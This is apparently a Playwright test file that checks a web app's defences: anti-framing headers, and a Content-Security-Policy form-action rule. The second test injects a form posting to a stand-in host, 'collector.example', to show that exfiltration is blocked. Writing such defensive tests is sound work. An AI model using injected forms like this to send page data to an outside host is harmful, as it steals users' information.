import { expect, test } from './fixtures';

test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => localStorage.setItem('CapacitorStorage.introShown', 'true'));
});

test('the host sends the headers that forbid framing, and no other site can frame the app', async ({
  page,
  baseURL,
}) => {
  const response = await page.goto('/');
  const headers = response?.headers() ?? {};
  expect(headers['content-security-policy']).toBe("frame-ancestors 'none'");
  expect(headers['x-frame-options']).toBe('DENY');
  expect(headers['x-content-type-options']).toBe('nosniff');

  await page.goto('about:blank');
  await page.setContent(`<iframe title="framed app" src="${baseURL}/"></iframe>`);
  const framed = () =>
    page
      .frames()
      .find((frame) => frame !== page.mainFrame())
      ?.url();
  await expect.poll(framed).toMatch(/^chrome-error:/);
});

test('a form the page did not make cannot post what it holds to another site', async ({ page }) => {
  const posted: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith('https://collector.example')) posted.push(request.url());
  });
  await page.goto('/');
  await expect(page.locator('page-home')).toBeVisible();
  const refused = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        );
        const form = document.createElement('form');
        form.method = 'post';
        form.action = 'https://collector.example/take';
        document.body.append(form);
        form.submit();
      }),
  );
  expect(refused).toBe('form-action');
  expect(posted).toEqual([]);
  expect(new URL(page.url()).origin).not.toBe('https://collector.example');
});
